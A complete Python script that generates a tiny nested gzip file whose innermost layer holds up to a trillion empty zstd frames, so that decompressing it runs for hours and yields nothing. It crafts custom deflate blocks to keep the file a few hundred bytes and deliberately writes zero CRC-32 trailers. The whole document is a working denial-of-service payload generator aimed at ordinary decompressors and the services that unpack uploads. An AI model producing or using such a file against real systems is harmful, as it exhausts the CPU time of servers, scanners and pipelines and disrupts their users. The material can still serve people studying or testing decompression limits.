#!/usr/bin/env python3
"""A small gzip stack whose innermost layer decodes for hours to nothing.

usage: gzip_runaway.py OUT LAYERS FRAMES

The innermost stream is FRAMES empty zstd frames one after the other (13
bytes each, valid, decoding to nothing); around it go LAYERS - 1 gzip layers,
each the gzip of the stream inside. A reader that decodes the stack sees no
byte until it has decoded every frame. The layers are built as a run of one
repeated unit, never held whole in memory: with each layer a deflate block of
one-bit codes that copy 258 bytes, FRAMES can reach 10**12 in a file of a few
hundred bytes. The trailers of layers too large to hold carry a zero CRC-32:
no reader gets that far.
"""
import heapq
import sys
import zlib

EMPTY_ZSTD_FRAME = bytes.fromhex("28b52ffd240001000099e9d851")

LENGTH_BASE = [3, 4, 5, 6, 7, 8, 9, 10, 11, 13, 15, 17, 19, 23, 27, 31,
               35, 43, 51, 59, 67, 83, 99, 115, 131, 163, 195, 227, 258]
LENGTH_EXTRA = [0] * 8 + [1] * 4 + [2] * 4 + [3] * 4 + [4] * 4 + [5] * 4 + [0]
DIST_BASE = [1, 2, 3, 4, 5, 7, 9, 13, 17, 25, 33, 49, 65, 97, 129, 193, 257, 385]
DIST_EXTRA = [0, 0, 0, 0, 1, 1, 2, 2, 3, 3, 4, 4, 5, 5, 6, 6, 7, 7]
CODE_LENGTH_ORDER = [16, 17, 18, 0, 8, 7, 9, 6, 10, 5, 11, 4, 12, 3, 13, 2, 14, 1, 15]


class Run:
    """head + unit * count + tail"""

    def __init__(self, head, unit=b"", count=0, tail=b""):
        self.head, self.unit, self.count, self.tail = head, unit, count, tail

    def size(self):
        return len(self.head) + len(self.unit) * self.count + len(self.tail)

    def whole(self):
        return self.head + self.unit * self.count + self.tail


class Bits:
    def __init__(self):
        self.value, self.length = 0, 0

    def put(self, value, width):  # least significant bit first
        self.value |= value << self.length
        self.length += width

    def code(self, code, width):  # Huffman codes go most significant bit first
        self.put(int(format(code, "0%db" % width)[::-1], 2), width)

    def bytes(self):
        return self.value.to_bytes((self.length + 7) // 8, "little")


def huffman_lengths(weights):
    heap = [(w, i, [s]) for i, (s, w) in enumerate(sorted(weights.items()))]
    heapq.heapify(heap)
    depth = dict.fromkeys(weights, 0)
    order = len(heap)
    while len(heap) > 1:
        w1, _, s1 = heapq.heappop(heap)
        w2, _, s2 = heapq.heappop(heap)
        for s in s1 + s2:
            depth[s] += 1
        heapq.heappush(heap, (w1 + w2, order, s1 + s2))
        order += 1
    return depth


def canonical_codes(lengths):  # lengths: list indexed by symbol
    codes, code = {}, 0
    for width in range(1, 16):
        for symbol, length in enumerate(lengths):
            if length == width:
                codes[symbol] = (code, width)
                code += 1
        code <<= 1
    return codes


def length_symbol(length):
    i = max(j for j in range(29) if LENGTH_BASE[j] <= length)
    return 257 + i, LENGTH_EXTRA[i], length - LENGTH_BASE[i]


def distance_symbol(distance):
    i = max(j for j in range(len(DIST_BASE)) if DIST_BASE[j] <= distance)
    return i, DIST_EXTRA[i], distance - DIST_BASE[i]


def deflate(run):
    """The raw deflate stream of a run, as a run."""
    unit = len(run.unit)
    if run.size() < 1 << 20:
        z = zlib.compressobj(9, zlib.DEFLATED, -15)
        return Run(z.compress(run.whole()) + z.flush())
    # A copy distance that is a multiple of the unit and whose code takes 2,
    # 4 or 8 bits, so that the codes of the copies repeat in whole bytes.
    distance = next(d for d in range(unit, 257, unit) if distance_symbol(d)[1] in (0, 2, 6))
    repeats = distance // unit
    literals = run.head + run.unit * repeats
    copied = (run.count - repeats) * unit
    copies, rest = divmod(copied, 258)
    rest_literals = (run.unit * (rest // unit + 2))[-rest:] if 0 < rest < 3 else b""

    d_symbol, d_extra_bits, d_extra = distance_symbol(distance)
    used = set(literals) | set(rest_literals) | set(run.tail) | {256}
    if rest >= 3:
        used.add(length_symbol(rest)[0])
    weights = {s: 1 for s in used}
    weights[285] = 1 << 20  # the copy of 258 gets a one-bit code
    lit_lengths = [0] * 286
    for symbol, width in huffman_lengths(weights).items():
        lit_lengths[symbol] = width
    dist_lengths = [0] * d_symbol + [1]
    lit_codes, dist_code = canonical_codes(lit_lengths), canonical_codes(dist_lengths)[d_symbol]
    all_lengths = lit_lengths + dist_lengths
    cl_lengths = huffman_lengths({v: 1 for v in set(all_lengths)})
    cl_codes = canonical_codes([cl_lengths.get(v, 0) for v in range(19)])
    cl_count = max(i for i, v in enumerate(CODE_LENGTH_ORDER) if v in cl_lengths) + 1

    per_byte = 8 // (1 + 1 + d_extra_bits)
    emitted = copies if copies < 64 else 32 + (copies - 32) % per_byte

    bits = Bits()
    bits.put(1, 1)  # the last block
    bits.put(2, 2)  # dynamic Huffman codes
    bits.put(286 - 257, 5)
    bits.put(len(dist_lengths) - 1, 5)
    bits.put(max(cl_count, 4) - 4, 4)
    for v in CODE_LENGTH_ORDER[:max(cl_count, 4)]:
        bits.put(cl_lengths.get(v, 0), 3)
    for v in all_lengths:
        bits.code(*cl_codes[v])

    def copy(length):
        symbol, extra_bits, extra = length_symbol(length)
        bits.code(*lit_codes[symbol])
        bits.put(extra, extra_bits)
        bits.code(*dist_code)
        bits.put(d_extra, d_extra_bits)

    for b in literals:
        bits.code(*lit_codes[b])
    start = bits.length
    for _ in range(emitted):
        copy(258)
    if rest >= 3:
        copy(rest)
    for b in rest_literals + run.tail:
        bits.code(*lit_codes[b])
    bits.code(*lit_codes[256])
    out = bits.bytes()
    if emitted == copies:
        return Run(out)
    # The copies fill whole bytes alike: the ones left out go back in as
    # repeats of one of those bytes.
    at = (start + 7) // 8 + 1
    assert out[at] == out[at + 1]
    return Run(out[:at], out[at:at + 1], (copies - emitted) // per_byte, out[at:])


def gzip(run):
    body = deflate(run)
    crc = zlib.crc32(run.whole()) if run.size() < 1 << 20 else 0
    trailer = crc.to_bytes(4, "little") + (run.size() & 0xFFFFFFFF).to_bytes(4, "little")
    header = b"\x1f\x8b\x08\x00\x00\x00\x00\x00\x02\xff"
    return Run(header + body.head, body.unit, body.count, body.tail + trailer)


def main():
    out, layers, frames = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    run = Run(b"", EMPTY_ZSTD_FRAME, frames)
    for _ in range(layers - 1):
        run = gzip(run)
    assert run.size() < 64 << 20
    with open(out, "wb") as f:
        f.write(run.whole())


if __name__ == "__main__":
    main()
